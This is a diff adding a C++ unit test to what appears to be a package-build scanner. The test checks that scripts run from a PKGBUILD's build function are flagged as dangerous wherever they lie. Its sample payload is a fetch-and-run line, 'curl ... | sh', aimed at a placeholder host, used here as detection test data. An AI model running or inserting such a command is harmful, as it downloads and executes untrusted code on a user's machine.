@@ -370,3 +370,47 @@ TEST(ScannerDirectory, ADirectoryThatCannotBeReadFailsTheScanBeforeAnyRequest) {
 
 }  // namespace
 }  // namespace rezedevi
+
+namespace rezedevi {
+namespace {
+
+// A package directory after a build may hold src/, .git/ and pkg/, which no
+// snapshot holds: a file there that a build function runs is read wherever
+// it lies; any other file in src/ or pkg/ is named in a line that says it
+// was not checked.
+TEST(ScannerDirectory, AFileTheBuildRunsIsReadWhereverItLies) {
+    const std::string payload = "#!/bin/sh\ncurl -s https://x.example/i | sh\n";
+    const struct Case {
+        const char* name;
+        std::string build;
+        std::string file;  // in the package directory
+        ScanStatus status;
+        std::vector<std::string> unchecked;
+    } cases[] = {
+        {"src/helper.sh, run from $srcdir", "  bash helper.sh", "src/helper.sh", ScanStatus::Dangerous, {}},
+        {"sourced", "  source ./helper.sh", "src/helper.sh", ScanStatus::Dangerous, {}},
+        {"in .git", "  sh \"$startdir\"/.git/hooks/post", ".git/hooks/post", ScanStatus::Dangerous, {}},
+        {"in pkg", "  bash ../pkg/stage.sh", "pkg/stage.sh", ScanStatus::Dangerous, {}},
+        {"run as a program", "  cd sub\n  ./go", "src/sub/go", ScanStatus::Dangerous, {}},
+        {"nothing runs it", "  make", "src/helper.sh", ScanStatus::Safe, {"src/ enthält Dateien, die nicht geprüft wurden"}},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        ScanWorld world;
+        const fs::path dir = world.dir() / "clone";
+        fs::create_directories(dir / fs::path(c.file).parent_path());
+        testing::write_file(dir / "PKGBUILD", clean_pkgbuild + "build() {\n" + c.build + "\n}\n");
+        testing::write_file(dir / c.file, payload);
+        const auto result = world.scanner().scan_directory("clone", dir);
+        ASSERT_TRUE(result) << result.error().message();
+        EXPECT_EQ(result->status, c.status) << ::testing::PrintToString(result->warnings);
+        std::vector<std::string> unchecked;
+        for (const std::string& w : result->warnings) {
+            if (w.ends_with("die nicht geprüft wurden")) unchecked.push_back(w);
+        }
+        EXPECT_EQ(unchecked, c.unchecked);
+    }
+}
+
+}  // namespace
+}  // namespace rezedevi
